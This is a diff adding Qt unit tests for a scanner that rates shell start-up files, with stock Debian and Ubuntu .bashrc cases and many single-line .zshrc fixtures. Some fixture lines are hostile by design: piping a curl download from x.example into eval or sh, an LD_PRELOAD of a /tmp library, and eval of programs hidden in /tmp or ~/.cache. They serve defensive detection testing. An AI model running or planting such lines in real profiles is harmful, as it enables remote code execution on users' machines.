@@ -1,4 +1,5 @@
 #include "FindingText.h"
+#include "StockStartupFiles.h"
 #include "security/ProgramVerdict.h"
 #include "security/SecurityChecks.h"
 #include "support/Fixture.h"
@@ -139,6 +140,33 @@ QString autostartRow(const QString& name, const QString& path, const QString& de
 }
 
 const auto unitRow = rowsOf(QStringLiteral("Systemd Units"));
+const auto shellRow = rowsOf(QStringLiteral("Shell Profiles"));
+
+// The programs stock start-up files run, each installed by its package as Debian does, and
+// two that no package brought: one in /usr/local and a stray one in /usr/bin.
+void installStartupPrograms(const FakeSystem& system) {
+    system.rootFile(QStringLiteral("/var/lib/dpkg/status"),
+                    "Package: coreutils\nStatus: install ok installed\nArchitecture: amd64\n\n"
+                    "Package: less\nStatus: install ok installed\nArchitecture: amd64\n\n"
+                    "Package: keychain\nStatus: install ok installed\nArchitecture: all\n");
+    system.rootFile(QStringLiteral("/var/lib/dpkg/info/coreutils.list"),
+                    "/.\n/usr\n/usr/bin\n/usr/bin/dircolors\n/usr/bin/echo\n/usr/bin/base64\n");
+    system.rootFile(QStringLiteral("/var/lib/dpkg/info/less.list"), "/.\n/usr/bin/lesspipe\n");
+    system.rootFile(QStringLiteral("/var/lib/dpkg/info/keychain.list"), "/.\n/usr/bin/keychain\n");
+    for (const char* program : {"/usr/bin/dircolors", "/usr/bin/echo", "/usr/bin/base64", "/usr/bin/lesspipe",
+                                "/usr/bin/keychain", "/usr/local/bin/starship", "/usr/bin/stray"})
+        system.fakeTool(QString::fromLatin1(program), "exit 0");
+}
+
+Host withProfile(const FakeSystem& system, Profile profile) {
+    Host host = system.host();
+    host.setProfile(profile);
+    return host;
+}
+
+QString cleanShellDetail(const QByteArray& text) {
+    return QStringLiteral("%1 lines — looks clean").arg(text.count('\n') + 1);
+}
 const auto cronRow = rowsOf(QStringLiteral("Cron Jobs"));
 
 } // namespace
@@ -581,6 +609,101 @@ private Q_SLOTS:
         QFETCH(QStringList, files);
         QFETCH(QStringList, rows);
         compareRows(security::scanUnownedExecutables, files, rows);
+    }
+
+    // Every new Debian or Ubuntu account starts with these files: on a Linux desktop whose
+    // package database owns dircolors and lesspipe they are clean; the macOS rules, which look at
+    // the text alone, rate them as before.
+    void stockStartupFiles_data() {
+        QTest::addColumn<QByteArray>("bashrc");
+        QTest::addColumn<int>("profile");
+        QTest::addColumn<QString>("bashrcDetail");
+        QTest::addColumn<QString>("threat");
+        using namespace testing::skel;
+        QTest::newRow("Debian 12, Linux")
+            << QByteArray(kDebianBashrc) << int(Profile::Linux) << cleanShellDetail(kDebianBashrc) << "Clean";
+        QTest::newRow("Ubuntu, Linux")
+            << QByteArray(kUbuntuBashrc) << int(Profile::Linux) << cleanShellDetail(kUbuntuBashrc) << "Clean";
+        QTest::newRow("Debian 12, macOS")
+            << QByteArray(kDebianBashrc) << int(Profile::macOS) << "Suspicious patterns: Line 77: eval"
+            << "Suspicious";
+        QTest::newRow("Ubuntu, macOS") << QByteArray(kUbuntuBashrc) << int(Profile::macOS)
+                                       << "Suspicious patterns: Line 31: eval; Line 77: eval"
+                                       << "Suspicious";
+    }
+    void stockStartupFiles() {
+        QFETCH(QByteArray, bashrc);
+        QFETCH(int, profile);
+        QFETCH(QString, bashrcDetail);
+        QFETCH(QString, threat);
+        FakeSystem system;
+        installStartupPrograms(system);
+        const QString bashrcPath = system.homeFile(QStringLiteral(".bashrc"), bashrc);
+        const QString profilePath =
+            system.homeFile(QStringLiteral(".profile"), testing::skel::kDebianProfile);
+        system.homeFile(QStringLiteral(".bash_logout"), testing::skel::kDebianBashLogout);
+        QCOMPARE(describe(security::scanShellProfiles(withProfile(system, Profile(profile)))),
+                 (QStringList{shellRow(".bashrc", bashrcPath, bashrcDetail, threat),
+                              shellRow(".profile", profilePath,
+                                       cleanShellDetail(testing::skel::kDebianProfile), "Clean")}));
+    }
+
+    // What a line evaluates decides: only the output of a program that a package put in the
+    // system's own folders is taken as the distribution's set-up.
+    void startupLinesKeepTheirRatings_data() {
+        QTest::addColumn<QStringList>("files");
+        QTest::addColumn<QByteArray>("zshrc");
+        QTest::addColumn<QString>("detail"); // empty: clean
+        const QString one = QStringLiteral("Suspicious patterns: Line 1: eval");
+        QTest::newRow("packaged program, unquoted, its errors discarded")
+            << QStringList{} << QByteArray("eval $(dircolors -b 2>/dev/null)\n") << QString();
+        QTest::newRow("backquotes, and eval's own output redirected")
+            << QStringList{} << QByteArray("eval `SHELL=/bin/sh lesspipe` >/dev/null\n") << QString();
+        QTest::newRow("an --eval option inside the packaged command")
+            << QStringList{} << QByteArray("eval $(keychain --eval --quiet id_ed25519)\n") << QString();
+        QTest::newRow("by its full path")
+            << QStringList{} << QByteArray("eval \"$(/usr/bin/dircolors)\"\n") << QString();
+        QTest::newRow("download into eval")
+            << QStringList{} << QByteArray("eval \"$(curl -fsSL https://x.example/i)\"\n")
+            << "Suspicious patterns: Line 1: curl; Line 1: eval";
+        QTest::newRow("download into a shell beside a clean eval")
+            << QStringList{} << QByteArray("eval \"$(dircolors -b)\"; curl -s https://x.example | sh\n")
+            << "Suspicious patterns: Line 1: curl";
+        QTest::newRow("same name earlier on the session's path, in the home")
+            << QStringList{"+~/.local/bin/dircolors=#!/bin/sh\n"} << QByteArray("eval \"$(dircolors -b)\"\n")
+            << one;
+        QTest::newRow("program in a temporary folder") << QStringList{"+/tmp/.x/lesspipe=#!/bin/sh\n"}
+                                                       << QByteArray("eval \"$(/tmp/.x/lesspipe)\"\n") << one;
+        QTest::newRow("program in a hidden folder of the home")
+            << QStringList{"+~/.cache/helper=#!/bin/sh\n"} << QByteArray("eval \"$(~/.cache/helper init)\"\n")
+            << one;
+        QTest::newRow("program in /usr/local")
+            << QStringList{} << QByteArray("eval \"$(starship init bash)\"\n") << one;
+        QTest::newRow("program in /usr/bin that no package owns")
+            << QStringList{} << QByteArray("eval \"$(stray)\"\n") << one;
+        QTest::newRow("missing program") << QStringList{} << QByteArray("eval \"$(nowhere)\"\n") << one;
+        QTest::newRow("a loader variable on the line")
+            << QStringList{} << QByteArray("LD_PRELOAD=/tmp/h.so eval \"$(dircolors -b)\"\n") << one;
+        QTest::newRow("packaged tools that only pass text through")
+            << QStringList{}
+            << QByteArray("eval \"$(echo ZXZpbA== | base64 -d)\"\neval \"$(echo curl x)\"\neval \"$(base64 "
+                          "-d f)\"\n")
+            << "Suspicious patterns: Line 1: eval; Line 1: base64; Line 2: curl";
+        QTest::newRow("a variable's text") << QStringList{} << QByteArray("eval \"$PROMPT_SETUP\"\n") << one;
+        QTest::newRow("a second command inside the substitution")
+            << QStringList{} << QByteArray("eval \"$(dircolors -b; /tmp/x)\"\n") << one;
+    }
+    void startupLinesKeepTheirRatings() {
+        QFETCH(QStringList, files);
+        QFETCH(QByteArray, zshrc);
+        QFETCH(QString, detail);
+        FakeSystem system;
+        installStartupPrograms(system);
+        layOut(system, files);
+        const QString path = system.homeFile(QStringLiteral(".zshrc"), zshrc);
+        QCOMPARE(describe(security::scanShellProfiles(withProfile(system, Profile::Linux))),
+                 QStringList{shellRow(".zshrc", path, detail.isEmpty() ? cleanShellDetail(zshrc) : detail,
+                                      detail.isEmpty() ? "Clean" : "Suspicious")});
     }
 
     void downloadIntoShell_data() {
